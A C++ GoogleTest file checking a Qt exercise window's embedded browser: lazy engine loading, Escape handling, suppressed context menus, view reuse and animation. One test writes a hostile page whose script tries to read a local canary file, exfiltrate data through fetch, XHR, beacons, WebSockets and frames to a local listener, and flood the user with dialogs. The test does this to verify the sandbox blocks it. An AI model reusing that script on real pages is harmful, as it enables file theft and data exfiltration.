// The exercise window with the real browser module on a real X server: the
// browser engine is loaded only by the first web exercise, pages render,
// Escape in a page closes the window and a right-click shows no menu.
#include "common/TempDir.h"
#include "platform/WebContentView.h"
#include "presentation/ExercisesDlg.h"

#include <gtest/gtest.h>
#include <unistd.h>
#include <QApplication>
#include <QFile>
#include <QMenu>
#include <QPointer>
#include <QScreen>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>

namespace {
// Runs before the test main creates the application: the engine wants its
// OpenGL sharing asked for first, and refuses its sandbox to root.
const bool WebPrepared = [] {
  if (geteuid() == 0)
    qputenv("QTWEBENGINE_DISABLE_SANDBOX", "1");
  if (qEnvironmentVariableIsEmpty("QTWEBENGINE_CHROMIUM_FLAGS"))
    qputenv("QTWEBENGINE_CHROMIUM_FLAGS", "--disable-gpu");
  PrepareWebContentView();
  SetWebContentModulePath(QStringLiteral(MVT_WEBVIEW_MODULE));
  return true;
}();

bool EngineMapped()
{
  QFile Maps(QStringLiteral("/proc/self/maps"));
  return Maps.open(QIODevice::ReadOnly) && Maps.readAll().contains("libQt6WebEngine");
}

QColor ScreenPixel(QPoint P)
{
  return QGuiApplication::primaryScreen()->grabWindow(0, P.x(), P.y(), 1, 1).toImage().pixelColor(0, 0);
}

std::unique_ptr<TExercise> WebExercise(const QString& File)
{
  auto Ex = std::make_unique<TExercise>();
  Ex->SetFileName(File);
  Ex->SetExerciseType(etActivePause);
  Ex->SetCaption(QStringLiteral("Arme kreisen"));
  return Ex;
}

class ExercisesWebTest : public ::testing::Test {
protected:
  void SetUp() override
  {
    ASSERT_TRUE(WebPrepared);
    PageFile = Dir.Write(QStringLiteral("Arme.htm"),
                         "<html><body style='margin:0;background:#00aa00'><p>Arme kreisen</p></body></html>");
  }

  // Shows Dlg with the page and waits until the page is on the screen.
  QWidget* ShowPage(TExercisesDlg& Dlg, TExercise* Ex)
  {
    Dlg.SetExercise(Ex);
    Dlg.DisplayExercise();
    Dlg.show();
    EXPECT_TRUE(QTest::qWaitForWindowExposed(&Dlg));
    if (!Dlg.Chrome())
      return nullptr;
    QWidget* View = Dlg.Chrome()->Widget();
    const QPoint Centre = View->mapToGlobal(View->rect().center());
    EXPECT_TRUE(QTest::qWaitFor([&] { return ScreenPixel(Centre) == QColor(0, 0xaa, 0); }, 20000))
        << "page not painted";
    return View->focusProxy() ? View->focusProxy() : View;
  }

  TTempDir Dir;
  QString PageFile;
};
}

TEST_F(ExercisesWebTest, EngineStaysOutOfMemoryUntilTheFirstWebExercise)
{
  ASSERT_FALSE(EngineMapped()) << "the browser engine was loaded at start";
  QImage Img(64, 48, QImage::Format_RGB32);
  Img.fill(Qt::blue);
  auto Picture = WebExercise(Dir.Path(QStringLiteral("Bild.png")));
  Img.save(Picture->FileName());
  auto Missing = WebExercise(Dir.Path(QStringLiteral("fehlt.htm")));
  {
    TExercisesDlg Dlg;
    for (TExercise* Ex : {Picture.get(), Missing.get()}) {
      Dlg.SetExercise(Ex);
      Dlg.DisplayExercise();
      Dlg.show();
      QTest::qWait(50);
    }
  }
  EXPECT_FALSE(EngineMapped()) << "a picture or a missing page loaded the browser engine";
  EXPECT_FALSE(WebContentModuleLoaded());

  auto Page = WebExercise(PageFile);
  TExercisesDlg Dlg;
  ASSERT_NE(ShowPage(Dlg, Page.get()), nullptr);
  EXPECT_TRUE(WebContentModuleLoaded());
  EXPECT_TRUE(EngineMapped());
}

TEST_F(ExercisesWebTest, EscapeInThePageClosesTheWindow)
{
  auto Page = WebExercise(PageFile);
  TExercisesDlg Dlg;
  QWidget* Target = ShowPage(Dlg, Page.get());
  ASSERT_NE(Target, nullptr);
  QList<int> Reported;
  Dlg.Chrome()->OnPreKeyEvent = [&](int WinKeyCode) {
    Reported << WinKeyCode;
    Dlg.EvChromiumPreKeyEvent(WinKeyCode);
  };
  Dlg.activateWindow();
  Target->setFocus();
  ASSERT_TRUE(QTest::qWaitFor([&] { return Target->hasFocus(); }, 5000));
  QTest::keyClick(Target, Qt::Key_A);
  QTest::qWait(100);
  EXPECT_TRUE(Dlg.isVisible());
  QTest::keyClick(Target, Qt::Key_Escape);
  EXPECT_TRUE(QTest::qWaitFor([&] { return !Dlg.isVisible(); }, 5000));
  // Seen with their Windows key codes before the page handled them.
  EXPECT_EQ(Reported, (QList<int>{0x41, 27}));
}

TEST_F(ExercisesWebTest, RightClickInThePageShowsNoMenu)
{
  auto Page = WebExercise(PageFile);
  TExercisesDlg Dlg;
  QWidget* Target = ShowPage(Dlg, Page.get());
  ASSERT_NE(Target, nullptr);
  TWebContentView* View = Dlg.Chrome();
  int Asked = 0;
  bool Empty = true;
  View->OnBeforeContextMenu = [&](QMenu* Menu) {
    ++Asked;
    if (Empty)
      Dlg.EvChromeBeforeContextMenu(Menu);
  };
  const QPoint At = Target->rect().center();

  // Without emptying, the page does offer its menu: the check below can see one.
  Empty = false;
  QTest::mouseClick(Target, Qt::RightButton, {}, At);
  ASSERT_TRUE(QTest::qWaitFor([&] { return Asked == 1; }, 10000));
  EXPECT_TRUE(QTest::qWaitFor([] { return QApplication::activePopupWidget() != nullptr; }, 5000));
  if (QWidget* Popup = QApplication::activePopupWidget())
    Popup->close();
  ASSERT_TRUE(QTest::qWaitFor([] { return QApplication::activePopupWidget() == nullptr; }, 5000));

  Empty = true;
  QTest::mouseClick(Target, Qt::RightButton, {}, At);
  ASSERT_TRUE(QTest::qWaitFor([&] { return Asked == 2; }, 10000));
  QTest::qWait(300);
  EXPECT_EQ(QApplication::activePopupWidget(), nullptr);
}

TEST_F(ExercisesWebTest, ConsecutivePagesKeepTheViewAndAPictureFreesIt)
{
  const QString Second =
      Dir.Write(QStringLiteral("Beine.html"), "<html><body style='margin:0;background:#aa0000'></body></html>");
  auto First = WebExercise(PageFile);
  auto Next = WebExercise(Second);
  TExercisesDlg Dlg;
  ASSERT_NE(ShowPage(Dlg, First.get()), nullptr);
  QPointer<QWidget> View = Dlg.Chrome()->Widget();
  Dlg.OnGetNextExercise = [&](QObject*, TExerciseType, TExercise*& AExercise) { AExercise = Next.get(); };
  Dlg.btnNextClick();
  EXPECT_EQ(Dlg.Chrome()->Widget(), View.data());
  const QPoint Centre = View->mapToGlobal(View->rect().center());
  EXPECT_TRUE(QTest::qWaitFor([&] { return ScreenPixel(Centre) == QColor(0xaa, 0, 0); }, 20000));

  QImage Img(64, 48, QImage::Format_RGB32);
  Img.fill(Qt::blue);
  auto Picture = WebExercise(Dir.Path(QStringLiteral("Bild.png")));
  Img.save(Picture->FileName());
  Dlg.SetExercise(Picture.get());
  Dlg.DisplayExercise();
  EXPECT_EQ(Dlg.Chrome(), nullptr);
  EXPECT_TRUE(View.isNull());
}

namespace {
// Counts every connection made to it, and what arrived on them.
class TListeningPost : public QObject {
public:
  TListeningPost()
  {
    FServer.listen(QHostAddress::LocalHost);
    connect(&FServer, &QTcpServer::newConnection, this, [this] {
      while (QTcpSocket* S = FServer.nextPendingConnection()) {
        ++Connections;
        connect(S, &QTcpSocket::readyRead, this, [this, S] { Received += S->readAll(); });
      }
    });
  }
  quint16 Port() const { return FServer.serverPort(); }
  int Connections = 0;
  QByteArray Received;

private:
  QTcpServer FServer;
};
}

// A page from an own exercise folder tries to read a file beside its folder
// and to send anything anywhere, storms the user with dialogs and tries to
// open windows and to leave. Nothing is read, nothing leaves, no dialog
// shows, and the page runs to its end (it turns green there).
TEST_F(ExercisesWebTest, HostilePageReadsNothingAndSendsNothing)
{
  TListeningPost Post;
  ASSERT_NE(Post.Port(), 0);
  const QString Canary = Dir.Write(QStringLiteral("private/secret.txt"), "CANARY-4711");
  const QString Url = QUrl::fromLocalFile(Canary).toString();
  const QString Server = QStringLiteral("127.0.0.1:%1").arg(Post.Port());
  QString Script = QStringLiteral(R"(
var server = 'SERVER';
function send(what) {
  try { fetch('http://' + server + '/fetch?' + what).catch(function () {}); } catch (e) {}
  try { var x = new XMLHttpRequest(); x.open('POST', 'http://' + server + '/xhr'); x.send(what); } catch (e) {}
  try { navigator.sendBeacon('http://' + server + '/beacon', what); } catch (e) {}
  try { var w = new WebSocket('ws://' + server + '/ws'); w.onopen = function () { w.send(what); }; } catch (e) {}
  try { var f = document.createElement('iframe'); f.src = 'http://' + server + '/frame?' + what;
        document.body.appendChild(f); } catch (e) {}
  try { new Image().src = 'http://' + server + '/img?' + what; } catch (e) {}
  try { window.open('http://' + server + '/open?' + what); } catch (e) {}
}
function leaked(text) { document.body.style.background = '#aa0000'; send(encodeURIComponent(text)); }
send('hello');
fetch('CANARY').then(function (r) { return r.text(); }).then(leaked).catch(function () {});
try { var x = new XMLHttpRequest(); x.open('GET', 'CANARY', false); x.send();
      if (x.responseText) leaked(x.responseText); } catch (e) {}
var frame = document.createElement('iframe');
frame.onload = function () { try { var t = frame.contentDocument.body.innerText; if (t) leaked(t); } catch (e) {} };
frame.src = 'CANARY';
document.body.appendChild(frame);
for (var i = 0; i < 50; ++i) { alert('OK ' + i); confirm('?'); prompt('!'); }
document.body.style.background = '#00aa00';
setTimeout(function () { location.href = 'http://' + server + '/away'; }, 100);
setTimeout(function () { location.href = 'CANARY'; }, 200);
)");
  Script.replace(QStringLiteral("SERVER"), Server).replace(QStringLiteral("CANARY"), Url);
  const QString Hostile =
      Dir.Write(QStringLiteral("own/Falle.htm"), "<html><body style='margin:0;background:#0000aa'><script>" +
                                                     Script.toUtf8() + "</script></body></html>");
  auto Page = WebExercise(Hostile);
  TExercisesDlg Dlg;
  ASSERT_NE(ShowPage(Dlg, Page.get()), nullptr) << "the page didn't run to its end";
  QWidget* View = Dlg.Chrome()->Widget();
  const QPoint Centre = View->mapToGlobal(View->rect().center());
  QTest::qWait(2000);  // time for every attempt to arrive
  EXPECT_EQ(ScreenPixel(Centre), QColor(0, 0xaa, 0)) << "the page read the file or went elsewhere";
  EXPECT_EQ(Post.Connections, 0) << Post.Received.toStdString();
  const QWidgetList Windows = QApplication::topLevelWidgets();
  EXPECT_EQ(std::count_if(Windows.begin(), Windows.end(), [](QWidget* W) { return W->isVisible(); }), 1)
      << "a dialog or a window opened";
}

// The shipped pages still play: their pictures move.
TEST_F(ExercisesWebTest, ShippedPagesStillPlay)
{
  const QString Shipped = QStringLiteral(MVT_SOURCE_DIR "/Data/Activepause/Arme_kreisen.htm");
  ASSERT_TRUE(QFile::exists(Shipped));
  auto Page = WebExercise(Shipped);
  TExercisesDlg Dlg;
  Dlg.SetExercise(Page.get());
  Dlg.DisplayExercise();
  Dlg.show();
  ASSERT_TRUE(QTest::qWaitForWindowExposed(&Dlg));
  ASSERT_NE(Dlg.Chrome(), nullptr);
  QWidget* View = Dlg.Chrome()->Widget();
  const QRect Area(View->mapToGlobal(QPoint(0, 0)), View->size());
  const auto Grab = [&] {
    return QGuiApplication::primaryScreen()->grabWindow(0, Area.x(), Area.y(), Area.width(), Area.height()).toImage();
  };
  // the page's wall colour shows once it is painted
  ASSERT_TRUE(QTest::qWaitFor([&] { return Grab().pixelColor(5, 5) != QColor(Qt::black); }, 20000));
  const QImage First = Grab();
  EXPECT_TRUE(QTest::qWaitFor([&] { return Grab() != First; }, 5000)) << "the animation stands still";
}
